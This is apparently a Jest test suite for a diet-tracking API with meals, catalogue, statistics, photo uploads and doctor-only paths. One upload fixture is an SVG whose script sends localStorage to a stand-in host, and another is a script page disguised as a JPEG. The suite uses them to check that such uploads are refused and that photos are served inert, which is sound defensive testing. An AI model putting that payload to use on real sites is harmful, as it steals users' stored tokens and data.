/** @jest-environment node */
import { PHOTO_MAX_BYTES, USER_PHOTOS_MAX_BYTES } from './diet';
import { formData, startTestServer } from './testServer';

/**
 * One server serves the whole suite, and `call`, `day` and the photo uploads all go through it, so
 * a test talks to the routes over requests and never touches the diet data directly.
 */
const backend = startTestServer();

const PATIENT = 'demo-token-patient';
const DOCTOR = 'demo-token-doctor';
const PATIENT_GUID = '7d0c6f1e-3b5a-4c2e-9f00-000000000001';

/**
 * Sends JSON as the demo patient unless another token is given. The token comes before the body,
 * so a call with a body has to name the token even when it is the patient's.
 */
const call = (method: string, path: string, token = PATIENT, json?: unknown) =>
  backend.send(method, path, { token, json });

/**
 * Takes the local calendar date and stamps it as midnight UTC, just as `today()` in the routes
 * does when it places the seeded days. At 01:00 on 5 March in a zone three hours ahead, UTC still
 * says 4 March, yet this gives 5 March. Using the UTC date here would miss the seeded day in those
 * hours.
 */
function todayWire(): number {
  const now = new Date();
  return Date.UTC(now.getFullYear(), now.getMonth(), now.getDate()) / 1000;
}
/**
 * A wire day is midnight UTC, so the UTC text of `toISOString` keeps the calendar day. Formatting
 * in local time could slip to the day before.
 */
const isoOf = (day: number) => new Date(day * 1000).toISOString().slice(0, 10);

/**
 * The part of a day's answer that these tests read. `kilocalories` is optional because an entry
 * without nutrient values is sent without the key, not with null or 0.
 */
type MealView = {
  mealItemId: number;
  mealItemTypeId: number;
  time: string;
  menu: {
    mealItemDishOrComponentId: number;
    title: string;
    amount: number;
    kilocalories?: number;
    image: string;
  }[];
  images: { id: number; url: string; status: string }[];
};

/**
 * Reads one day of the patient and fails at once on any status but 200. Reading is not free of
 * effects: it creates the day's missing main meals and counts as one look at every photo still
 * being recognised, so extra calls can change a photo's status.
 */
async function day(date: number): Promise<MealView[]> {
  const reply = await call('GET', `/meal-item/get-all-by-date?date=${date}`);
  expect(reply.status).toBe(200);
  return reply.body;
}

describe('the meals of a day', () => {
  it("gives every main meal of a day, with the demo patient's seeded entries", async () => {
    const meals = await day(todayWire());
    // Snacks are left out because a day may hold any number of them, while types 1 to 3 occur once
    // each. The default sort compares as text, which is enough for one-digit types.
    expect(
      meals
        .filter((meal) => meal.mealItemTypeId !== 4)
        .map((m) => m.mealItemTypeId)
        .sort(),
    ).toEqual([1, 2, 3]);
    const breakfast = meals.find((meal) => meal.mealItemTypeId === 1)!;
    // The view scales the values per 100 g to the amount eaten: 250 g at 102 kcal per 100 g gives
    // 255.
    expect(breakfast.menu[0]).toMatchObject({
      title: 'Овсяная каша на молоке',
      amount: 250,
      kilocalories: 255,
    });
    // An entry waiting to be described has no nutrient values.
    const lunch = meals.find((meal) => meal.mealItemTypeId === 2)!;
    expect(lunch.menu[1]).not.toHaveProperty('kilocalories');
    // A day without seeds still lists its three main meals, made empty when the day is read, so
    // the check looks at the menus and not for an empty list.
    expect((await day(todayWire() - 30 * 86_400)).every((meal) => meal.menu.length === 0)).toBe(
      true,
    );
  });

  it('adds, changes, moves and deletes entries', async () => {
    const date = todayWire() - 10 * 86_400;
    // The meal type and the amount go as text here and as numbers in the component call below.
    // Both forms must be accepted, and the amount must come back as a number.
    const add = await call('POST', '/meal-item-dish/add', PATIENT, {
      foodDishId: 104,
      mealTypeId: '4',
      date,
      time: '16:30',
      amount: '200',
      mealPhotoId: null,
    });
    expect(add.body).toEqual({ message: true, mealItemId: expect.any(Number) });
    const component = await call('POST', '/meal-item-component/add', PATIENT, {
      foodComponentId: 202,
      mealTypeId: 4,
      date,
      time: '16:30',
      amount: 100,
      mealPhotoId: null,
      cookingTypeId: 3,
    });
    // A snack is identified by its day and time. Both adds say 16:30, so the second joins the
    // snack the first one made; another time would have opened a new snack.
    expect(component.body.mealItemId).toBe(add.body.mealItemId);

    let snack = (await day(date)).find((meal) => meal.mealItemId === add.body.mealItemId)!;
    // Entries stay in the order they were added, so the dish comes first and the component second.
    const [dish, chicken] = snack.menu.map((entry) => entry.mealItemDishOrComponentId);
    // 200 g of the dish at 150 kcal per 100 g is 300, and 100 g of the component at 113 is 113.
    expect(snack.menu.map((entry) => entry.kilocalories)).toEqual([300, 113]);

    // The three requests start as soon as the array is built and may arrive in any order. They
    // change different things (one entry's amount, the other's amount and cooking type, the meal's
    // time), so the result is the same. Note that edit-time takes the date as YYYY-MM-DD, while
    // the adds take a wire day.
    const edits = [
      call('POST', '/meal-item-dish/edit-portion', PATIENT, { mealItemDishId: dish, amount: 100 }),
      call('POST', '/meal-item-component/edit-portion', PATIENT, {
        mealItemComponentId: chicken,
        amount: 200,
        cookingTypeId: 2,
      }),
      call('POST', '/meal-item/edit-time', PATIENT, {
        mealItemId: snack.mealItemId,
        time: '17:05',
        date: isoOf(date),
      }),
    ];
    for (const reply of await Promise.all(edits)) expect(reply.body).toEqual({ message: true });
    // The meal keeps its id because the date sent is the day it is already on, so only its time
    // changes.
    snack = (await day(date)).find((meal) => meal.mealItemId === add.body.mealItemId)!;
    expect([snack.time, ...snack.menu.map((entry) => entry.amount)]).toEqual(['17:05', 100, 200]);

    // The wrong kind of entry is not found, and says so.
    expect(
      (await call('DELETE', '/meal-item-dish/delete', PATIENT, { mealItemDishId: chicken })).body,
    ).toEqual({
      message: 'Запись не найдена',
    });
    // The first delete leaves the component, so the snack stays; the second empties it and the
    // snack goes too. A main meal would stay in the list with an empty menu.
    await call('DELETE', '/meal-item-dish/delete', PATIENT, { mealItemDishId: dish });
    await call('DELETE', '/meal-item-component/delete', PATIENT, { mealItemComponentId: chicken });
    expect((await day(date)).some((meal) => meal.mealItemId === add.body.mealItemId)).toBe(false);
  });

  it('describes an entry without values by a catalogue food', async () => {
    const lunch = (await day(todayWire())).find((meal) => meal.mealItemTypeId === 2)!;
    // The second entry of the seeded lunch is the one without nutrient values. Seeded under a
    // title alone, it counts as a dish entry, hence `mealItemDishId` below.
    const bread = lunch.menu[1].mealItemDishOrComponentId;
    const reply = await call('POST', '/food-dish-temporary/replace', PATIENT, {
      temporary: { mealItemDishId: bread },
      change: { foodDishOrComponentId: 201, type: 2, cookingTypeId: 2, amount: 40 },
    });
    expect(reply.body).toEqual({ message: true });
    const after = (await day(todayWire())).find((meal) => meal.mealItemTypeId === 2)!;
    // The replacement keeps the entry's place, so it is still at index 1. Type 2 chose a
    // component: 40 g at 313 kcal per 100 g is 125.2.
    expect(after.menu[1]).toMatchObject({ title: 'Гречневая крупа', kilocalories: 125.2 });
  });

  it('keeps a photo meal with no meal type as a snack at its time', async () => {
    const date = todayWire() - 12 * 86_400;
    // There is no `foodDishId`, so the call only makes the meal item. Just in that case may the
    // meal type be null and the amount 0.
    const body = { mealTypeId: null, date, time: '13:10', amount: 0, mealPhotoId: null };
    const made = await call('POST', '/meal-item-dish/add', PATIENT, body);
    expect(made.body).toEqual({ message: true, mealItemId: expect.any(Number) });
    const meal = (await day(date)).find((one) => one.mealItemId === made.body.mealItemId);
    expect(meal).toMatchObject({ mealItemTypeId: 4, time: '13:10' });
  });

  // Each row sends a request the routes must turn away: 12345 is no multiple of 86,400, a meal
  // type is outside 1 to 4 or null although a dish is named, "8:00" lacks its leading zero, a
  // component comes without a cooking type, a date is not YYYY-MM-DD, and a body is absent or a
  // list.
  it.each([
    ['GET', '/meal-item/get-all-by-date?date=12345', undefined],
    ['GET', '/meal-item/get-all-by-date', undefined],
    [
      'POST',
      '/meal-item-dish/add',
      { foodDishId: 101, mealTypeId: 7, date: 0, time: '08:00', amount: 1 },
    ],
    [
      'POST',
      '/meal-item-dish/add',
      { foodDishId: 101, mealTypeId: 1, date: 0, time: '8:00', amount: 1 },
    ],
    [
      'POST',
      '/meal-item-component/add',
      { foodComponentId: 201, mealTypeId: 1, date: 0, time: '08:00', amount: 5 },
    ],
    [
      'POST',
      '/meal-item-dish/add',
      { foodDishId: 101, mealTypeId: null, date: 0, time: '08:00', amount: 1 },
    ],
    ['POST', '/meal-item/edit-time', { mealItemId: 9001, time: '10:00', date: '20.12.2026' }],
    ['DELETE', '/meal-item-dish/delete', undefined],
    ['POST', '/meal-item-dish/add', ['not', 'a', 'record']],
  ])('%s %s refuses a malformed request', async (method, path, body) => {
    // A malformed request is an HTTP error. That differs from a well-formed id that names nothing,
    // which answers 200 with the reason as its message.
    expect((await call(method, path, PATIENT, body)).status).toBe(422);
  });

  it("gives a patient's day to staff, and refuses the doctor twin to a patient", async () => {
    const path = '/meal-item-doctor/get-all-by-date';
    const meals: MealView[] = (
      await call('GET', `${path}?date=${todayWire()}&userId=${PATIENT_GUID}`, DOCTOR)
    ).body;
    expect(meals.find((meal) => meal.mealItemTypeId === 1)!.menu).toHaveLength(2);
    // The patient asks for her own day here and is still refused: the doctor path goes by who is
    // asking, not by whose data it is.
    const refused = await call(
      'GET',
      `${path}?date=${todayWire()}&userId=${PATIENT_GUID}`,
      PATIENT,
    );
    expect(refused.status).toBe(403);
    // The write twin needs its own check, since a guard on reading alone would let a patient write
    // through the doctor path.
    const add = await call('POST', `/meal-item-dish-doctor/add?userId=${PATIENT_GUID}`, PATIENT, {
      foodDishId: 101,
      mealTypeId: 1,
      date: todayWire(),
      time: '08:00',
      amount: 100,
    });
    expect(add.status).toBe(403);
  });
});

describe('meal photos', () => {
  it('go up as multipart into a meal item, are served, and wait to be described', async () => {
    const breakfast = (await day(todayWire())).find((meal) => meal.mealItemTypeId === 1)!;
    // Four bytes with the start of a JPEG are enough, because the type is read from the first
    // bytes and the picture is not decoded. The form's field is `meal_item_id`, unlike
    // `mealItemId` in the JSON calls.
    const form = formData([
      {
        name: 'photo',
        data: Buffer.from([0xff, 0xd8, 0xff, 0xd9]),
        filename: 'b.jpg',
        type: 'image/jpeg',
      },
      { name: 'meal_item_id', data: String(breakfast.mealItemId) },
      { name: 'comment', data: 'каша' },
    ]);
    const upload = await backend.send('POST', '/meal-item/upload-photo', {
      token: PATIENT,
      raw: form,
    });
    expect(upload.body).toEqual({ message: true });

    // Seeded meals start without photos, so the first image is the one just uploaded. This read is
    // already the first of the three looks.
    const [first] = (await day(todayWire())).find((meal) => meal.mealItemTypeId === 1)!.images;
    expect(first.status).toBe('in_progress');
    // No token is sent: a picture is fetched by its address alone.
    const picture = await backend.send('GET', first.url);
    expect([picture.status, picture.type, picture.bytes.length]).toEqual([200, 'image/jpeg', 4]);
    const statuses = [];
    // The countdown starts at 3 and the read above took it to 2. The first pass shows
    // "in_progress" and leaves 1, the second still shows it and leaves 0, which sets "on_hold" for
    // the third. A further `day` call before this loop would shift the list.
    for (let look = 0; look < 3; look += 1) {
      const [later] = (await day(todayWire())).find((meal) => meal.mealItemTypeId === 1)!.images;
      statuses.push(later.status);
    }
    // Three looks in all see it being recognised; then it waits to be described.
    expect(statuses).toEqual(['in_progress', 'in_progress', 'on_hold']);
  });

  // The form is turned away before any meal item is looked up, so whether 9001 exists makes no
  // difference.
  it.each([
    ['no photo', [{ name: 'meal_item_id', data: '9001' }]],
    [
      'no picture',
      [
        { name: 'photo', data: 'text', filename: 'a.txt', type: 'text/plain' },
        { name: 'meal_item_id', data: '9001' },
      ],
    ],
    ['no meal item', [{ name: 'photo', data: 'x', filename: 'a.jpg', type: 'image/jpeg' }]],
  ])('refuse a form with %s', async (_name, parts) => {
    const reply = await backend.send('POST', '/meal-item/upload-photo', {
      token: PATIENT,
      raw: formData(parts),
    });
    expect(reply.status).toBe(422);
  });
});

describe('meal photos are pictures, served inert', () => {
  const JPEG = Buffer.from([0xff, 0xd8, 0xff, 0xe0, 0, 0x10]);
  const PNG = Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0, 0]);
  // The four zero bytes stand where a RIFF file keeps its size; only the two markers around them
  // matter to the check.
  const WEBP = Buffer.concat([Buffer.from('RIFF'), Buffer.alloc(4), Buffer.from('WEBPVP8 ')]);
  // The routes read bytes 4 to 11 for this kind, which is where `ftypheic` sits after the four
  // leading bytes.
  const HEIC = Buffer.concat([
    Buffer.from([0, 0, 0, 0x18]),
    Buffer.from('ftypheic'),
    Buffer.alloc(8),
  ]);
  // An SVG is a document that can carry script, so serving one from the API's origin would let the
  // script run there when the address is opened.
  const SVG = Buffer.from(
    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//x/"+localStorage)</script></svg>',
  );

  async function breakfastId(token = PATIENT): Promise<number> {
    const reply = await call('GET', `/meal-item/get-all-by-date?date=${todayWire()}`, token);
    return (reply.body as MealView[]).find((meal) => meal.mealItemTypeId === 1)!.mealItemId;
  }
  // The file name is meal.jpg for every kind of data, so neither it nor the declared `type` can be
  // what decides the outcome.
  async function upload(data: Buffer, type: string, token = PATIENT) {
    const raw = formData([
      { name: 'photo', data, filename: 'meal.jpg', type },
      { name: 'meal_item_id', data: String(await breakfastId()) },
    ]);
    return backend.send('POST', '/meal-item/upload-photo', { token, raw });
  }
  // New photos are appended to their meal, so the last one in the day is the newest as long as no
  // later meal of the day has photos. The tests here upload to breakfast alone.
  const newestPhoto = async () => (await day(todayWire())).flatMap((meal) => meal.images).at(-1)!;

  // The third column is the type the upload declares and the fourth the type it must be served
  // with. The PNG and the HEIC rows differ between the two, which shows that the bytes decide.
  it.each([
    ['a JPEG', JPEG, 'image/jpeg', 'image/jpeg'],
    ['a PNG declared as a JPEG', PNG, 'image/jpeg', 'image/png'],
    ['a WebP', WEBP, 'image/webp', 'image/webp'],
    ['a phone camera’s HEIC', HEIC, 'application/octet-stream', 'image/heic'],
  ])('keeps %s and serves it by its bytes', async (_name, bytes, declared, served) => {
    expect((await upload(bytes, declared)).body).toEqual({ message: true });
    const photo = await newestPhoto();
    const picture = await backend.send('GET', photo.url);
    expect([picture.status, picture.type, picture.bytes.equals(bytes)]).toEqual([
      200,
      served,
      true,
    ]);
    // `nosniff` keeps a browser from guessing another type out of the bytes, and the sandbox
    // policy limits what the answer can do if it is opened as a page. The header names are in
    // lower case, as Node reports them.
    expect(picture.headers).toMatchObject({
      'x-content-type-options': 'nosniff',
      'content-disposition': 'inline',
      'content-security-policy': expect.stringMatching(/sandbox/),
    });
    expect(picture.headers['content-security-policy']).toMatch(/default-src 'none'/);
    // The address is the key to the picture: a uuid, not a counter.
    expect(photo.url).toMatch(/^\/meal-photos\/\d+-[0-9a-f-]{36}\.\w+$/);
  });

  // The GIF is a real picture kind that meal photos leave out. The AVIF has the same `ftyp` box as
  // a HEIC and differs only in its brand, so it shows that the brand is checked and not just the
  // box.
  it.each([
    ['an SVG with script', SVG, 'image/svg+xml'],
    ['a page declared as a JPEG', Buffer.from('<html><script>1</script></html>'), 'image/jpeg'],
    ['a GIF', Buffer.from('GIF89a\x01\x00'), 'image/gif'],
    [
      'an AVIF',
      Buffer.concat([Buffer.from([0, 0, 0, 0x18]), Buffer.from('ftypavif')]),
      'image/avif',
    ],
  ])('refuses %s with 422 and keeps nothing', async (_name, bytes, declared) => {
    // Counted before the upload, so the comparison holds whatever photos the day already has.
    const before = (await day(todayWire())).flatMap((meal) => meal.images).length;
    expect((await upload(bytes, declared)).status).toBe(422);
    expect((await day(todayWire())).flatMap((meal) => meal.images)).toHaveLength(before);
  });

  it('caps one photo and all of one user’s photos', async () => {
    // Pads a JPEG start with zeros to an exact size. The padding passes as a picture because only
    // the first bytes are looked at.
    const sized = (bytes: number) => Buffer.concat([JPEG, Buffer.alloc(bytes - JPEG.length)]);
    expect((await upload(sized(PHOTO_MAX_BYTES + 1), 'image/jpeg')).status).toBe(413);
    // 64 MiB divided by 8 MiB is eight uploads. The eighth fills the room to the last byte and
    // must still pass, since only going over the limit is refused; the 1024 bytes after it are
    // then too many.
    for (let kept = 0; kept < USER_PHOTOS_MAX_BYTES / PHOTO_MAX_BYTES; kept += 1) {
      expect((await upload(sized(PHOTO_MAX_BYTES), 'image/jpeg')).status).toBe(200);
    }
    expect((await upload(sized(1024), 'image/jpeg')).status).toBe(413);
    // Another user's room is their own.
    const starter = 'demo-token-starter';
    // The meal item belongs to the other user, and the room is counted for the owner of the meal,
    // so the patient's full room does not matter.
    const raw = formData([
      { name: 'photo', data: JPEG, filename: 'meal.jpg', type: 'image/jpeg' },
      { name: 'meal_item_id', data: String(await breakfastId(starter)) },
    ]);
    const theirs = await backend.send('POST', '/meal-item/upload-photo', { token: starter, raw });
    expect(theirs.body).toEqual({ message: true });
  });

  it('hands the address to the owner and her doctor only', async () => {
    await upload(JPEG, 'image/jpeg');
    const { url } = await newestPhoto();
    const dayOf = (token: string, path: string) =>
      call('GET', `${path}?date=${todayWire()}&userId=${PATIENT_GUID}`, token);
    const doctors = await dayOf(DOCTOR, '/meal-item-doctor/get-all-by-date');
    // Searching the whole answer as text finds the address in whatever field it sits, which also
    // makes the opposite check on the refused answer below a strict one.
    expect(JSON.stringify(doctors.body)).toContain(url);
    const stranger = await dayOf('demo-token-no-goals', '/meal-item-doctor/get-all-by-date');
    expect(stranger.status).toBe(403);
    expect(JSON.stringify(stranger.body)).not.toContain(url);
  });
});

describe('the catalogue', () => {
  it('finds dishes and components by name, components alone by type', async () => {
    const both = await call(
      'GET',
      `/food-dish-and-component/list?name=${encodeURIComponent('греч')}`,
    );
    // Dishes (type 1) come before components (type 2), each in catalogue order. The search ignores
    // case, so "греч" finds names that begin with a capital.
    expect(both.body.map((food: { id: number; type: number }) => [food.id, food.type])).toEqual([
      [104, 1],
      [105, 1],
      [201, 2],
    ]);
    const only = await call(
      'GET',
      `/food-dish-and-component/list?name=${encodeURIComponent('к')}&type_id=2`,
    );
    expect(only.body.every((food: { type: number }) => food.type === 2)).toBe(true);
    expect((await call('GET', '/food-dish-and-component/list?name=a&type_id=5')).status).toBe(422);
  });

  it('looks foods up, and answers 200 with code 404 for an unknown one', async () => {
    const dish = await call('GET', '/food-dish/by-id?id=101');
    expect(dish.body).toMatchObject({
      id: 101,
      portions: [{ amount: 150 }, { amount: 250 }, { amount: 350 }],
    });
    const component = await call('GET', '/food-component/by-id?id=201');
    expect(component.body.cookingTypes.map((type: { id: number }) => type.id)).toEqual([2, 5]);
    // The lookup's 404 is a `code` inside the body. The HTTP status stays 200, so a caller has to
    // read the body to notice the miss.
    expect((await call('GET', '/food-component/by-id?id=999')).body).toEqual({
      code: 404,
      message: 'Продукт не найден',
    });
    // The search lists a dish that its lookup does not know.
    const listed = await call(
      'GET',
      `/food-dish-and-component/list?name=${encodeURIComponent('пирог')}`,
    );
    expect(listed.body).toEqual([{ id: 190, name: 'Пирог с капустой', type: 1, image: '' }]);
    expect((await call('GET', '/food-dish/by-id?id=190')).body).toEqual({
      code: 404,
      message: 'Блюдо не найдено',
    });
    expect((await call('GET', '/food-dish-type/get-all')).body).toContainEqual({
      id: 2,
      name: 'Салаты',
    });
  });

  it("adds an entry to describe later, for a patient on the user's path", async () => {
    const date = todayWire() - 5 * 86_400;
    const body = { name: 'Пирожок', mealTypeId: 3, date, time: '19:00' };
    const added = await call(
      'POST',
      `/food-dish-temporary/add?userId=${PATIENT_GUID}`,
      DOCTOR,
      body,
    );
    expect(added.body).toMatchObject({ message: true });
    // The list of titles is compared whole, so this dinner must hold nothing seeded five days
    // back.
    const dinner = (await day(date)).find((meal) => meal.mealItemTypeId === 3)!;
    expect(dinner.menu.map((entry) => entry.title)).toEqual(['Пирожок']);
    expect(
      (await call('POST', `/food-dish-temporary/add?userId=${PATIENT_GUID}`, PATIENT, body)).status,
    ).toBe(403);
  });
});

describe('own dishes', () => {
  // The portions go as text and out of order; the server turns them into numbers and lists them
  // small, medium, large. Each ingredient needs a cooking type that its component allows.
  const salad = {
    name: 'Салат с орехами',
    foodDishTypeId: 2,
    foodDishUnitId: 1,
    portions: { medium: '150', small: '75', large: '225' },
    large: 2,
    items: [
      { foodComponentId: 204, amount: 150, cookingTypeId: 1 },
      { foodComponentId: 208, amount: 30, cookingTypeId: 1 },
    ],
  };

  it('are created, listed, edited, looked up and deleted', async () => {
    const created = await call('POST', '/food-dish/add', PATIENT, salad);
    expect(created.body).toMatchObject({ id: expect.any(Number), name: 'Салат с орехами' });
    const { id } = created.body;
    expect((await call('POST', '/food-dish/add', PATIENT, salad)).body).toEqual({
      message: 'Блюдо с таким названием уже есть',
    });
    const list = await call('GET', '/food-dish-user/get-all');
    // 9501 is the own dish the patient is seeded with; a created dish is appended after it.
    expect(list.body.map((dish: { id: number }) => dish.id)).toEqual([9501, id]);

    // An edit replaces the name, type, ingredients and portions together, so the whole dish is
    // sent and not just what changed. The overrides must follow `...salad`, or its values would
    // win.
    const edit = {
      ...salad,
      foodDishId: id,
      name: 'Салат',
      portions: { small: 80, medium: 160, large: 240 },
    };
    expect((await call('POST', '/food-dish/edit', PATIENT, edit)).body).toEqual({ message: true });
    const props = await call('GET', `/food-dish/by-id?id=${id}`);
    expect(props.body).toMatchObject({
      name: 'Салат',
      foodDishTypeId: 2,
      portions: [{ amount: 80 }, { amount: 160 }, { amount: 240 }],
      items: [{ foodComponentId: 204 }, { foodComponentId: 208 }],
    });
    // Nobody else's own dish is found by its id.
    expect(
      (await call('GET', `/food-dish/by-id?id=9501`, 'demo-token-no-goals')).body,
    ).toMatchObject({ code: 404 });

    expect((await call('DELETE', `/food-dish/delete?foodDishId=${id}`)).body).toEqual({
      message: true,
    });
    // Deleting twice is no HTTP error: the second call answers 200 with the reason.
    expect((await call('DELETE', `/food-dish/delete?foodDishId=${id}`)).body).toEqual({
      message: 'Блюдо не найдено',
    });
  });

  it("are a patient's for staff on the doctor paths", async () => {
    const created = await call(
      'POST',
      `/food-dish-doctor/add?userId=${PATIENT_GUID}`,
      DOCTOR,
      salad,
    );
    const list = await call('GET', `/food-dish-user-doctor/get-all?userId=${PATIENT_GUID}`, DOCTOR);
    expect(list.body.map((dish: { id: number }) => dish.id)).toContain(created.body.id);
    const gone = await call(
      'DELETE',
      `/food-dish-doctor/delete?foodDishId=${created.body.id}&userId=${PATIENT_GUID}`,
      DOCTOR,
    );
    expect(gone.body).toEqual({ message: true });
    expect(
      (await call('GET', `/food-dish-user-doctor/get-all?userId=${PATIENT_GUID}`, PATIENT)).status,
    ).toBe(403);
  });

  // Each row spoils one field of a dish that is otherwise accepted, so the refusal can only come
  // from that field. The name of one space counts as empty because names are trimmed.
  it.each([
    ['no name', { ...salad, name: ' ' }],
    ['an unknown dish type', { ...salad, foodDishTypeId: 99 }],
    ['no ingredients', { ...salad, items: [] }],
    ['a portion that is no number', { ...salad, portions: { ...salad.portions, small: 'мало' } }],
  ])('refuse a dish with %s', async (_name, body) => {
    expect((await call('POST', '/food-dish/add', PATIENT, body)).status).toBe(422);
  });
});

describe('statistics', () => {
  const week = () => {
    const last = todayWire();
    // Both ends count, so going back six days gives seven.
    return { from: isoOf(last - 6 * 86_400), to: isoOf(last) };
  };

  it('give each day of a week, today with what was eaten', async () => {
    const { from, to } = week();
    const reply = await call(
      'GET',
      `/statistics/basic-indicators?firstDate=${from}&secondDate=${to}`,
    );
    expect(reply.body).toHaveLength(7);
    // Days run from oldest to newest, which puts today at index 6.
    expect(reply.body[6]).toMatchObject({ date: to, basicIndicators: { kilocalories: 569.1 } });
    const doctor = await call(
      'GET',
      `/statistics-doctor/basic-indicators?userId=${PATIENT_GUID}&firstDate=${from}&secondDate=${to}`,
      DOCTOR,
    );
    expect(doctor.body).toEqual(reply.body);
  });

  it('hold a week with a day inside the references and a feast outside them', async () => {
    const { from, to } = week();
    const reply = await call(
      'GET',
      `/statistics/basic-indicators?firstDate=${from}&secondDate=${to}`,
    );
    const kcal = reply.body.map(
      (day: { basicIndicators: { kilocalories: number } }) => day.basicIndicators.kilocalories,
    );
    expect(kcal.every((value: number) => value > 0)).toBe(true);
    // Asks for a period of one day, so the references are those of a single day. The period's call
    // needs `withInterventions`; without it the answer would be 422.
    const rated = async (offset: number) => {
      const day = isoOf(todayWire() - offset * 86_400);
      const basic = await call(
        'GET',
        `/food-statistics/basic-indicators-aggregated?dateFrom=${day}&dateTo=${day}&withInterventions=1`,
      );
      return basic.body.basicIndicators.kilocalories;
    };
    expect(await rated(2)).toMatchObject({ value: 2059, isOutReference: false });
    // 3391 is well above the lower reference of 1800, so it can only be out by passing the upper
    // one, while 2059 two days back lies between the two.
    expect(await rated(3)).toMatchObject({ value: 3391, isOutReference: true });
  });

  it('aggregate a period against its references, and give the nutrients of groups', async () => {
    const today = isoOf(todayWire());
    const basic = await call(
      'GET',
      `/food-statistics/basic-indicators-aggregated?dateFrom=${today}&dateTo=${today}&withInterventions=1`,
    );
    // `value` keeps one decimal, while the text rounds up to a whole number: 569.1 becomes 570.
    // The day is outside its references because 569.1 is below 1800.
    expect(basic.body.basicIndicators.kilocalories).toMatchObject({
      nameRu: 'Калории',
      value: 569.1,
      valueText: '570 ккал',
      referenceDown: 1800,
      isOutReference: true,
    });
    expect(basic.body.foodElementTypes.map((group: { id: number }) => group.id)).toEqual([
      3, 5, 8, 9, 12,
    ]);
    const groups = await call(
      'GET',
      `/food-statistics/food-element-indicators?dateFrom=${today}&dateTo=${today}&foodElementTypeIds=3,5,8,9&withInterventions=1`,
    );
    expect(groups.body.foodElementTypes.map((group: { id: number }) => group.id)).toEqual([
      3, 5, 8, 9,
    ]);
  });

  // The rows are a period that ends before it starts, a date that does not exist, a missing
  // `withInterventions`, and five group ids where four are the most.
  it.each([
    ['/statistics/basic-indicators?firstDate=2026-12-20&secondDate=2026-12-14'],
    ['/statistics/basic-indicators?firstDate=2026-02-30&secondDate=2026-03-01'],
    ['/food-statistics/basic-indicators-aggregated?dateFrom=2026-12-20&dateTo=2026-12-20'],
    [
      '/food-statistics/food-element-indicators?dateFrom=2026-12-20&dateTo=2026-12-20&foodElementTypeIds=1,2,3,4,5&withInterventions=1',
    ],
  ])('refuse %s', async (path) => {
    expect((await call('GET', path)).status).toBe(422);
  });
});

describe('the food-intolerance diet', () => {
  // Flattens the sections into one list of names, so the order checked below is that of the
  // sections and of the items within them.
  const names = (reply: { body: { diet: { childItems: { name: string }[] }[] } }) =>
    reply.body.diet.flatMap((section) => section.childItems.map((item) => item.name));

  it('gives all, the allowed or the forbidden foods', async () => {
    expect(names(await call('GET', '/diet?filter='))).toHaveLength(6);
    expect(names(await call('GET', '/diet?filter=allowed'))).toEqual([
      'Молоко козье',
      'Гречка',
      'Рис',
    ]);
    expect(names(await call('GET', '/diet?filter=forbidden'))).toEqual([
      'Молоко коровье',
      'Сыр твёрдый',
      'Пшеница',
    ]);
    // "All" is asked for by an empty filter; the word itself is unknown and refused.
    expect((await call('GET', '/diet?filter=all')).status).toBe(422);
    expect((await call('GET', '/diet', 'demo-token-no-goals')).body).toEqual({ diet: [] });
    // A new patient has taken no test yet.
    expect((await call('GET', '/diet?filter=', 'demo-token-starter')).body).toEqual({ diet: [] });
  });

  it("gives a patient's diet to staff by guid, and nobody's to a patient", async () => {
    // This path names the patient as `guid`, where the other doctor paths use `userId`.
    const reply = await call(
      'GET',
      `/diet/view-by-user?guid=${PATIENT_GUID}&filter=allowed`,
      DOCTOR,
    );
    expect(names(reply)).toEqual(['Молоко козье', 'Гречка', 'Рис']);
    expect(
      (await call('GET', `/diet/view-by-user?guid=${PATIENT_GUID}&filter=`, PATIENT)).status,
    ).toBe(403);
  });
});
